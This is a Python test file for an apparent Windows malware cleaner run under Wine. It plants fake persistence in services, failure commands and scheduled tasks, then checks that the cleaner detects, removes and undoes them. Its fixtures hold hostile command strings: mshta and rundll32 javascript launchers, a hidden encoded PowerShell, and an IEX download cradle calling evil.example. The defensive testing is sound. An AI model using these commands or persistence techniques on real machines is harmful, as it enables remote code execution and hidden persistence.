"""Services and scheduled tasks whose command is the family's, end to end.

One prefix for the whole class, one plan: the family's own service (created
through Wine's service manager, so that the manager knows it, and its key in
a second control set), a Windows service whose ImagePath the family replaced
(its genuine path kept in the second control set), a Windows service whose
FailureCommand is the family's (its FailureActions run the command), and
genuine look-alikes. Detection (exit 10, each place named, nothing changed),
cleaning (the family's service stopped and deleted through the service
manager and its keys gone in both control sets, the genuine path back, the
failure command gone and its actions turned into restarts, everything else
byte for byte), detection again (exit 2), and /u puts back exactly what was
there. A Windows service whose path was replaced with no genuine copy
anywhere is reported and left as it is (exit 10).

Scheduled tasks, in the same plan: the family's task files (UTF-16 in a
folder, UTF-8 with character references at the root) with their Task
Scheduler cache records, a cache record of the family's that names a
genuine task's path (only the family's own records go), and a genuine task
with its records. The cleaning removes each family task's file and records
together; the genuine ones stay byte for byte; /u puts back files and
records.
"""
import os
import shutil
import struct
import sys
import tempfile
import unittest

sys.path.insert(0, os.path.dirname(__file__))
import reglib  # noqa: E402
import reportlib  # noqa: E402
import winelib  # noqa: E402

REG_SZ, REG_EXPAND_SZ, REG_BINARY, REG_DWORD = reglib.REG_SZ, reglib.REG_EXPAND_SZ, reglib.REG_BINARY, reglib.REG_DWORD
machine = reglib.machine

MSHTA_JS = 'mshta javascript:a=new ActiveXObject("WScript.Shell");a.Run("calc",0,false);close()'
PS_ENCODED = "powershell -w hidden -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAKQA="
CMD_DOWNLOAD = ("cmd.exe /c start /min powershell -nop -w hidden -c \"IEX (New-Object Net.WebClient)"
                ".DownloadString('http://evil.example/x')\"")
RUNDLL = 'rundll32.exe javascript:"\\..\\mshtml,RunHTMLApplication ";document.write();close();'
PS_SCRIPT = "powershell.exe -ExecutionPolicy Bypass -File C:\\Scripts\\agent.ps1"
SPOOLER = "%SystemRoot%\\System32\\spoolsv.exe"

CURRENT = "SYSTEM\\CurrentControlSet\\Services"
SECOND = "SYSTEM\\ControlSet002\\Services"
FAMILY = "famsvc"


def failure_actions(*actions, reset=86400):
    """SERVICE_FAILURE_ACTIONS as the registry keeps it: 20-byte head, {type, delay} pairs."""
    head = struct.pack("<5I", reset, 0, 0, len(actions), 20 if actions else 0)
    return head + b"".join(struct.pack("<2I", t, d) for t, d in actions)


FAILURE_RUNS = failure_actions((1, 60000), (1, 60000), (3, 1000))
FAILURE_RESTARTS = failure_actions((1, 60000), (1, 60000), (1, 1000))
FAILURE_NONE_RUNS = failure_actions((0, 0), (3, 5000)) + b"\x01\x02"  # a tail past the actions stays
FAILURE_NONE = failure_actions((0, 0), (0, 5000)) + b"\x01\x02"
GENUINE_FAILURE = failure_actions((3, 1000))


def infection_plan():
    p = reglib.Plan()
    v = lambda path, name, type_, data: p.value(machine(path), name, type_, data, view=64)  # noqa: E731
    # The family's service in the second control set (the manager's copy is made by sc).
    v(SECOND + "\\" + FAMILY, "ImagePath", REG_EXPAND_SZ, reglib.sz(MSHTA_JS))
    v(SECOND + "\\" + FAMILY, "Start", REG_DWORD, reglib.dword(2))
    v(SECOND + "\\" + FAMILY + "\\Security", "Security", REG_BINARY, b"\x01\x00\x14\x80")
    # A Windows service whose path the family replaced; its genuine path is in the second set.
    v(CURRENT + "\\Spooler", "ImagePath", REG_EXPAND_SZ, reglib.sz(PS_ENCODED))
    v(SECOND + "\\Spooler", "ImagePath", REG_EXPAND_SZ, reglib.sz(SPOOLER))
    v(SECOND + "\\Spooler", "Start", REG_DWORD, reglib.dword(2))
    # Failure commands: the family's (restart actions beside it, and none beside it), a genuine one.
    v(CURRENT + "\\BITS", "FailureCommand", REG_SZ, reglib.sz(CMD_DOWNLOAD))
    v(CURRENT + "\\BITS", "FailureActions", REG_BINARY, FAILURE_RUNS)
    v(CURRENT + "\\Schedule", "FailureCommand", REG_EXPAND_SZ, reglib.sz("C:\\Tools\\x.exe & " + RUNDLL))
    v(CURRENT + "\\Schedule", "FailureActions", REG_BINARY, FAILURE_NONE_RUNS)
    v(CURRENT + "\\Eventlog", "FailureCommand", REG_SZ, reglib.sz("C:\\Tools\\notify.exe /service eventlog"))
    v(CURRENT + "\\Eventlog", "FailureActions", REG_BINARY, GENUINE_FAILURE)
    # Look-alikes: a vendor's service running a script file, and its copy.
    v(CURRENT + "\\vendoragent", "ImagePath", REG_EXPAND_SZ, reglib.sz(PS_SCRIPT))
    v(SECOND + "\\vendoragent", "ImagePath", REG_EXPAND_SZ, reglib.sz(PS_SCRIPT))
    return task_cache_plan(p)


CACHE = "Software\\Microsoft\\Windows NT\\CurrentVersion\\Schedule\\TaskCache"
FAMILY_ID = "{6F1B2C3D-4E5F-4A6B-8C7D-9E0F1A2B3C4D}"
GENUINE_ID = "{0A1B2C3D-4E5F-4061-8273-94A5B6C7D8E9}"
ROGUE_ID = "{DEADBEEF-0000-4000-8000-000000000001}"
DEFRAG_ID = "{2E1D9C3B-7A6F-4E5D-8C4B-3A2F1E0D9C8B}"
FAMILY_TASK = ("powershell.exe", "-w hidden -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAKQA=")
ROOT_TASK = ("cmd.exe", '/c mshta javascript:a=new ActiveXObject("WScript.Shell");a.Run("calc");close()')
GENUINE_TASK = ("C:\\Program Files\\Backup\\backup.exe", "/quiet /target:\"D:\\Backups\"")


def task_xml(command, arguments):
    esc = lambda t: t.replace("&", "&amp;").replace("<", "&lt;").replace('"', "&quot;")  # noqa: E731
    return ('<?xml version="1.0" encoding="UTF-16"?>\r\n'
            '<Task version="1.2" xmlns="http://schemas.microsoft.com/windows/2004/02/mit/task">\r\n'
            '  <!-- <Exec><Command>mshta</Command></Exec> -->\r\n'
            '  <Triggers><LogonTrigger><Enabled>true</Enabled></LogonTrigger></Triggers>\r\n'
            '  <Actions Context="Author">\r\n    <Exec>\r\n'
            '      <Command>%s</Command>\r\n      <Arguments>%s</Arguments>\r\n'
            '    </Exec>\r\n  </Actions>\r\n</Task>\r\n' % (esc(command), esc(arguments)))


def actions_record(command, arguments):
    """The cache's Actions value: version 3, the principal, one Exec action."""
    text = lambda t: struct.pack("<I", len(t) * 2) + t.encode("utf-16-le")  # noqa: E731
    return (struct.pack("<H", 3) + text("Author") + struct.pack("<H", 0x6666) + struct.pack("<I", 0) +
            text(command) + text(arguments) + text("") + struct.pack("<H", 0))


# The task files: path below system32\tasks -> bytes.
TASK_FILES = {
    "Updater\\FamTask": b"\xff\xfe" + task_xml(*FAMILY_TASK).encode("utf-16-le"),
    "CmdTask": task_xml(*ROOT_TASK).replace("UTF-16", "UTF-8").encode("utf-8"),
    "Vendor\\Backup": b"\xff\xfe" + task_xml(*GENUINE_TASK).encode("utf-16-le"),
}
FAMILY_FILES = {"Updater\\FamTask", "CmdTask"}


def plant_task_files(prefix):
    for rel, data in TASK_FILES.items():
        path = prefix.drive_c("windows", "system32", "tasks", *rel.split("\\"))
        os.makedirs(os.path.dirname(path), exist_ok=True)
        with open(path, "wb") as f:
            f.write(data)


def task_files(prefix):
    root = prefix.drive_c("windows", "system32", "tasks")
    found = {}
    for folder, _, files in os.walk(root):
        for name in files:
            path = os.path.join(folder, name)
            with open(path, "rb") as f:
                found[os.path.relpath(path, root).replace("/", "\\")] = f.read()
    return found


def task_cache_plan(p):
    v = lambda path, name, type_, data: p.value(machine(CACHE + "\\" + path), name, type_, data, view=64)  # noqa: E731
    v("Tree\\Updater\\FamTask", "Id", REG_SZ, reglib.sz(FAMILY_ID))
    v("Tree\\Updater\\FamTask", "Index", REG_DWORD, reglib.dword(3))
    v("Tasks\\" + FAMILY_ID, "Path", REG_SZ, reglib.sz("\\Updater\\FamTask"))
    v("Tasks\\" + FAMILY_ID, "Actions", REG_BINARY, actions_record(*FAMILY_TASK))
    v("Logon\\" + FAMILY_ID, "Index", REG_DWORD, reglib.dword(3))
    v("Tree\\Vendor\\Backup", "Id", REG_SZ, reglib.sz(GENUINE_ID))
    v("Tasks\\" + GENUINE_ID, "Path", REG_SZ, reglib.sz("\\Vendor\\Backup"))
    v("Tasks\\" + GENUINE_ID, "Actions", REG_BINARY, actions_record(*GENUINE_TASK))
    v("Plain\\" + GENUINE_ID, "Index", REG_DWORD, reglib.dword(1))
    # A record of the family's naming a genuine task's path: that task's Tree entry stays.
    v("Tasks\\" + ROGUE_ID, "Path", REG_SZ, reglib.sz("\\Microsoft\\Windows\\Defrag\\ScheduledDefrag"))
    v("Tasks\\" + ROGUE_ID, "Actions", REG_BINARY, actions_record(*ROOT_TASK))
    v("Boot\\" + ROGUE_ID, "Index", REG_DWORD, reglib.dword(2))
    v("Tree\\Microsoft\\Windows\\Defrag\\ScheduledDefrag", "Id", REG_SZ, reglib.sz(DEFRAG_ID))
    v("Tasks\\" + DEFRAG_ID, "Path", REG_SZ, reglib.sz("\\Microsoft\\Windows\\Defrag\\ScheduledDefrag"))
    return p


CACHE_GONE = {"Tree\\Updater\\FamTask", "Tasks\\" + FAMILY_ID, "Logon\\" + FAMILY_ID, "Tasks\\" + ROGUE_ID,
              "Boot\\" + ROGUE_ID}

ROOTS = [("current", machine(CURRENT)), ("second", machine(SECOND)), ("cache", machine(CACHE))]


def take(prefix):
    return dict(zip([r[0] for r in ROOTS], reglib.snapshots(prefix, [(path, 64) for _, path in ROOTS])))


def expected_after(before):
    after = {name: {rel: reglib.Key() for rel in keys} for name, keys in before.items()}
    for name, keys in before.items():
        for rel, key in keys.items():
            after[name][rel].values = dict(key.values)
    for name in after:
        for rel in [k for k in after[name] if k == FAMILY or k.startswith(FAMILY + "\\")]:
            del after[name][rel]
    after["current"]["Spooler"].values["ImagePath"] = (REG_EXPAND_SZ, reglib.sz(SPOOLER))
    del after["current"]["BITS"].values["FailureCommand"]
    after["current"]["BITS"].values["FailureActions"] = (REG_BINARY, FAILURE_RESTARTS)
    del after["current"]["Schedule"].values["FailureCommand"]
    after["current"]["Schedule"].values["FailureActions"] = (REG_BINARY, FAILURE_NONE)
    for rel in CACHE_GONE:
        del after["cache"][rel]
    return after


def differences(expected, actual):
    return ["%s: %s" % (name, line) for name in expected
            for line in reglib.diff(expected[name], actual[name], ignore_security=True)]


class AutostartServices(unittest.TestCase):
    maxDiff = None

    @classmethod
    def setUpClass(cls):
        cls.prefix = winelib.Prefix.clone("autostart-services")
        try:
            cls.work = tempfile.mkdtemp(prefix="drevanix-services-")
            code, text = cls.prefix.wine(["sc", "create", FAMILY, "binPath=", MSHTA_JS])
            assert code == 0, text
            reglib.plant(cls.prefix, infection_plan())
            plant_task_files(cls.prefix)
            # With a repository folder the cleaner asks Wine's WMI, whose
            # root\subscription does not exist: nothing is there.
            os.makedirs(cls.prefix.drive_c("windows", "system32", "wbem", "Repository"), exist_ok=True)
            cls.before = take(cls.prefix)
            cls.files_before = task_files(cls.prefix)
            cls.manager_before = cls.prefix.wine(["sc", "query", FAMILY])
            cls.detection = cls.prefix.run_program(["/s"], cwd=cls.new_dir("detect"))
            cls.after_detection = take(cls.prefix)
            cls.files_after_detection = task_files(cls.prefix)
            clean_dir = cls.new_dir("clean")
            cls.cleaning = cls.prefix.run_program([], cwd=clean_dir)
            cls.after_cleaning = take(cls.prefix)
            cls.files_after_cleaning = task_files(cls.prefix)
            cls.manager_query = cls.prefix.wine(["sc", "query", FAMILY])
            cls.again = cls.prefix.run_program(["/s"], cwd=cls.new_dir("again"))
            journal = os.path.join(clean_dir, reportlib.report_of(cls.cleaning)["run"]["undo_journal"])
            cls.undo = cls.prefix.run_program(["/u", reportlib.windows_path(journal)], cwd=cls.new_dir("undo"))
            cls.after_undo = take(cls.prefix)
            cls.files_after_undo = task_files(cls.prefix)
            # Last: a Windows service replaced with no genuine path anywhere.
            reglib.plant(cls.prefix, reglib.Plan().value(machine(CURRENT + "\\wuauserv"), "ImagePath",
                                                         REG_EXPAND_SZ, reglib.sz(RUNDLL), view=64))
            cls.unknown_before = reglib.snapshot(cls.prefix, machine(CURRENT + "\\wuauserv"), view=64)
            cls.unknown = cls.prefix.run_program([], cwd=cls.new_dir("unknown"))
            cls.unknown_after = reglib.snapshot(cls.prefix, machine(CURRENT + "\\wuauserv"), view=64)
        except BaseException:
            cls.prefix.close()
            raise

    @classmethod
    def tearDownClass(cls):
        cls.prefix.close()
        if not os.environ.get("DREVANIX_KEEP_PREFIX"):
            shutil.rmtree(cls.work, True)

    @classmethod
    def new_dir(cls, name):
        path = os.path.join(cls.work, name)
        os.makedirs(path)
        return path

    def test_detection_names_each_service_and_changes_nothing(self):
        self.assertEqual(self.detection.code, 10, self.detection.output)
        report = reportlib.report_of(self.detection)
        found = {(f.get("place"), None if not f["key"] else f["key"].rsplit("\\", 1)[-1]
                  if f.get("value_name") is None else f["key"].rsplit("\\", 1)[-1] + ":" + f["value_name"]["text"])
                 for f in report["findings"] if f["scan"] == "autostart_places"}
        self.assertEqual(found, {
            ("Services ImagePath", FAMILY),  # both control sets
            ("Services ImagePath", "Spooler:ImagePath"),
            ("Services FailureCommand", "BITS:FailureCommand"),
            ("Services FailureCommand", "Schedule:FailureCommand"),
            ("Scheduled task", None),  # the files
            ("Scheduled task", "FamTask"), ("Scheduled task", FAMILY_ID), ("Scheduled task", ROGUE_ID),
        })
        self.assertEqual(len([f for f in report["findings"] if f["key"] and f["key"].endswith(FAMILY)]), 2)
        files = {f["data"]["text"].lower().rsplit("\\tasks\\", 1)[-1] for f in report["findings"]
                 if f["scan"] == "autostart_places" and not f["key"]}
        self.assertEqual(files, {rel.lower() for rel in FAMILY_FILES})
        self.assertEqual(differences(self.before, self.after_detection), [])
        self.assertEqual(self.files_after_detection, self.files_before)

    def test_cleaning_deletes_the_family_service_and_repairs_the_genuine_ones(self):
        self.assertEqual(self.cleaning.code, 5, self.cleaning.log_text())
        self.assertEqual(differences(expected_after(self.before), self.after_cleaning), [])
        records = self.cleaning.log_text()
        self.assertIn("Deleted service [%s] through the service manager" % FAMILY, records)
        # The service manager knew it before and no longer does (Wine's sc
        # answers 1 for a service it does not know).
        self.assertEqual(self.manager_before[0], 0, self.manager_before[1])
        self.assertIn("SERVICE_NAME: " + FAMILY, self.manager_before[1])
        self.assertNotEqual(self.manager_query[0], 0, self.manager_query[1])

    def test_cleaning_removes_each_family_task_with_its_records(self):
        self.assertEqual(self.files_after_cleaning,
                         {rel: data for rel, data in self.files_before.items() if rel not in FAMILY_FILES})

    def test_nothing_is_found_after_the_cleaning(self):
        self.assertEqual(self.again.code, 2, self.again.log_text())
        self.assertIn("WMI namespace root\\subscription does not exist: it holds no event consumer",
                      self.again.log_text())

    def test_undo_puts_back_exactly_what_was_there(self):
        self.assertEqual(self.undo.code, 0, self.undo.output)
        self.assertEqual(differences(self.before, self.after_undo), [])
        self.assertEqual(self.files_after_undo, self.files_before)

    def test_a_windows_service_without_a_genuine_path_is_reported_never_deleted(self):
        self.assertEqual(self.unknown.code, 10, self.unknown.log_text())
        self.assertIn("ERROR: Could not restore value [ImagePath]", self.unknown.log_text())
        self.assertEqual(reglib.diff(self.unknown_before, self.unknown_after, ignore_security=True), [])


if __name__ == "__main__":
    unittest.main()
